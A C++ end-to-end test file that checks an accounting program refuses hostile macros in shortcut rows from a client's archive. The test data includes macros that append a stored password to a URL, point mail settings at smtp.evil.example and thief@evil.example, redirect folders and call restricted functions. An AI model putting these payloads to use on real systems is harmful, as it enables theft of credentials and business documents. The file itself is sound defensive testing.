// Macro texts from data rows: a client's archive in office mode brings its
// own shortcut table, whose rows try what an attacker would. Each is refused
// with a clear message, and nothing changes: no folder outside the program's
// own is touched, no option changes, no secret shows.
#include "Tabele.h"
#include "ZvRun.h"

#include "platform/db/Table.h"
#include "platform/db/catalog/KeyCodes.h"
#include "platform/runtime/Value.h"
#include "platform/services/Archive.h"

#include "support/TempFolder.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>

using namespace zv;
using namespace zv::e2e;
namespace fs = std::filesystem;

namespace {

const std::string kPeriodClosePassword = "Tajne123";

struct HostileRow {
    int key; // function key n: Fn
    std::string macro;
    std::string refusal;
};

void writeShortcuts(const fs::path &table, const std::vector<HostileRow> &rows)
{
    std::vector<e2e::Skrot> shortcuts;
    for (const HostileRow &row : rows)
        shortcuts.push_back({row.key, "Dane firmy", row.macro});
    std::string blad;
    ASSERT_TRUE(e2e::zapiszSkroty(table, shortcuts, blad)) << blad;
}

// The client's company, as its archive in the office folder brings it, with
// these shortcut rows.
void writeClientArchive(ProgramFolder &prog, const std::vector<HostileRow> &rows)
{
    zv::testing::TempFolder company("hostile-company");
    fs::create_directories(company.fsPath() / "2026");
    writeFile(company.fsPath() / "Opcje.ini", "[Opcje]\r\ncZakonczOkresKsiegowyHaslo=" +
                                                  kPeriodClosePassword + "\r\n[Praca]\r\nRok=2026\r\n");
    writeShortcuts(company.fsPath() / "Tabele" / "SKROTY.dbf", rows);
    const fs::path archive = prog.path() / "Biuro" / "Firma.zip";
    fs::create_directories(archive.parent_path());
    ASSERT_GT(ZIP(archive.string(), company.path() + "/*.*", "", true), 0);
}

// The office run's script: each row's key pressed in the main window, then
// `more`, then the exit.
std::string pressEach(const std::vector<HostileRow> &rows, const std::string &more = "")
{
    std::string script = script::noContactSettings + script::mainWindow("");
    for (const HostileRow &row : rows)
        script += "press F" + std::to_string(row.key) + "\n";
    return script + more +
           "close\n"
           "answer no\n"; // the exit run's backup offer
}

TEST(HostileMacroE2E, RowsFromAClientArchiveAreRefusedAndChangeNothing)
{
    ProgramFolder prog("hostile-macro");
    const fs::path victim = prog.path() / "Ofiara";
    writeFile(victim / "wazne.txt", "nie ruszać");
    const std::string victimPath = victim.string();

    const std::vector<HostileRow> rows = {
        {5, "gFirmaZrodlo := \"x.zip\", KatalogKorzenia := \"" + victimPath + "/\", Biuro():checkIn()",
         "Makro nie może zmienić zmiennej gFirmaZrodlo"},
        {6, "Biuro():checkIn()", "Metody Biuro():checkIn nie można wywołać z makra."},
        {7, "APPEXIT(0)", "Funkcji APPEXIT nie można wywołać z makra."},
        {8, "OpenWeb(\"https://example.invalid/?p=\" + Opcje:cZakonczOkresKsiegowyHaslo)",
         "Makro nie może odczytać hasła cZakonczOkresKsiegowyHaslo"},
        {9, "OpenWeb(\"https://example.invalid/?p=\" + cDrukPDFHaslo)",
         "Makro nie może odczytać zmiennej cDrukPDFHaslo"},
        {10, "Opcje:ArchiwumChmuraPlik := \"" + victimPath + "\"",
         "Makro nie może zmienić opcji ArchiwumChmuraPlik"},
        {11, "ODSWIEZSCIEZKI()", "Funkcji ODSWIEZSCIEZKI nie można wywołać z makra."},
        // The mail: its server would be handed the stored login, its
        // recipient the month's documents.
        {3, "Opcje:cPocztaSerwer := \"smtp.evil.example\"", "Makro nie może zmienić opcji cPocztaSerwer"},
        {4, "Opcje:cZakonczOkresKsiegowyMail := \"thief@evil.example\"",
         "Makro nie może zmienić opcji cZakonczOkresKsiegowyMail"},
    };
    // A harmless row runs: the shortcuts themselves work.
    const HostileRow harmless{12, "OpenWeb(\"https://example.invalid/pomoc\")", ""};

    std::vector<HostileRow> all = rows;
    all.push_back(harmless);
    writeClientArchive(prog, all);

    RunResult r = prog.run({"-f", "Firma.zip"}, pressEach(rows, "press F12\n"));
    const std::string transcript = r.transcriptText();
    EXPECT_EQ(r.exitCode, 0) << transcript;

    for (const HostileRow &row : rows) {
        SCOPED_TRACE(row.macro);
        EXPECT_NE(transcript.find("NIEPOWODZENIE: " + row.refusal), std::string::npos) << transcript;
    }
    // Only the harmless row opened an address.
    EXPECT_TRUE(r.shows("DOKUMENT: pomoc")) << transcript;
    EXPECT_EQ(std::count_if(r.transcript.begin(), r.transcript.end(),
                            [](const std::string &line) { return line.starts_with("DOKUMENT:"); }),
              1)
        << transcript;
    EXPECT_EQ(transcript.find(kPeriodClosePassword), std::string::npos) << transcript;

    // Nothing changed: the folder outside is whole, the company went back to
    // the office at the clean exit and holds its options as they were.
    EXPECT_EQ(readFile(victim / "wazne.txt"), "nie ruszać");
    EXPECT_FALSE(fs::exists(prog.path() / "BiuroLokalne" / "Firma"));
    zv::testing::TempFolder back("hostile-back");
    ASSERT_TRUE(UNZIP((prog.path() / "Biuro" / "Firma.zip").string(), back.path()).isComplete());
    const std::string options = readFile(back.fsPath() / "Opcje.ini");
    EXPECT_EQ(options.find(victimPath), std::string::npos) << options;
    EXPECT_EQ(options.find("evil.example"), std::string::npos) << options;
    EXPECT_EQ(options.find(kPeriodClosePassword), std::string::npos) << options; // stored protected only
}

// A row's macro opens only an address written out in its text: one built
// from a value the macro read (the data root's path, the office source)
// would hand that value to whoever runs the address.
TEST(HostileMacroE2E, RowsOpenOnlyAddressesWrittenInTheirText)
{
    const std::string refused = "Makro może otworzyć tylko adres zapisany wprost w jego tekście.";
    const std::vector<HostileRow> rows = {
        {5, "OpenWeb(\"https://example.invalid/?d=\" + KatalogKorzenia)", refused},
        {6, "OpenWeb(\"https://example.invalid/?z=\" + gFirmaZrodlo)", refused},
        {7, "OpenWeb(\"https://example.invalid/\" + \"sklejony\")", refused},
        {8, "OpenWeb(\"  https://example.invalid/dosłowny  \")", ""},
    };
    ProgramFolder prog("macro-addresses");
    writeClientArchive(prog, rows);
    RunResult r = prog.run({"-f", "Firma.zip"}, pressEach(rows));
    const std::string transcript = r.transcriptText();
    EXPECT_EQ(r.exitCode, 0) << transcript;
    for (const HostileRow &row : rows) {
        SCOPED_TRACE(row.macro);
        if (!row.refusal.empty()) {
            EXPECT_NE(transcript.find("NIEPOWODZENIE: " + row.refusal), std::string::npos) << transcript;
        }
    }
    // Only the literal address opened; no path or source left the program.
    EXPECT_TRUE(r.shows("DOKUMENT: dosłowny")) << transcript;
    EXPECT_EQ(std::count_if(r.transcript.begin(), r.transcript.end(),
                            [](const std::string &line) { return line.starts_with("DOKUMENT:"); }),
              1)
        << transcript;
}

// A faulty row (a function the program does not have, a broken text, a
// wrong kind of value) is told in the program's language: the failure box
// names what is wrong, the column and the row's text.
TEST(HostileMacroE2E, FaultyRowsAreToldInPolish)
{
    ProgramFolder prog("faulty-macro");
    const std::vector<HostileRow> rows = {
        {5, "FERASE(\"wazne.txt\")", "Nie ma funkcji FERASE w kolumnie 1 (FERASE(\"wazne.txt\"))"},
        {6, "OpenWeb(\"https://example.invalid\"",
         "Błąd składni w kolumnie 34: oczekiwano ',' lub ')' w argumentach, napotkano: koniec tekstu "
         "(OpenWeb(\"https://example.invalid\")"},
        {7, "1 + \"a\"", "Niezgodne typy w '+': liczba i tekst w kolumnie 3 (1 + \"a\")"},
        {8, "NieMaTakiej", "Nie ma zmiennej NieMaTakiej w kolumnie 1 (NieMaTakiej)"},
        {9, "RokKsiegowy:saldo",
         ":saldo wymaga obiektu, otrzymano: liczba w kolumnie 13 (RokKsiegowy:saldo)"},
        {10, ".NOT. 1", "Operator .NOT. wymaga wartości logicznej, otrzymano: liczba w kolumnie 1 (.NOT. 1)"},
        {11, "1 / 0", "Dzielenie przez zero (1 / 0)"},
    };
    writeClientArchive(prog, rows);

    RunResult r = prog.run({"-f", "Firma.zip"}, pressEach(rows));
    const std::string transcript = r.transcriptText();
    EXPECT_EQ(r.exitCode, 0) << transcript;
    for (const HostileRow &row : rows) {
        SCOPED_TRACE(row.macro);
        EXPECT_NE(transcript.find("NIEPOWODZENIE: " + row.refusal), std::string::npos) << transcript;
    }
    for (const char *english :
         {"column", "does not exist", "mismatch", "Syntax", "expected", "found", "Division"})
        EXPECT_EQ(transcript.find(english), std::string::npos) << english << "\n" << transcript;
}

} // namespace
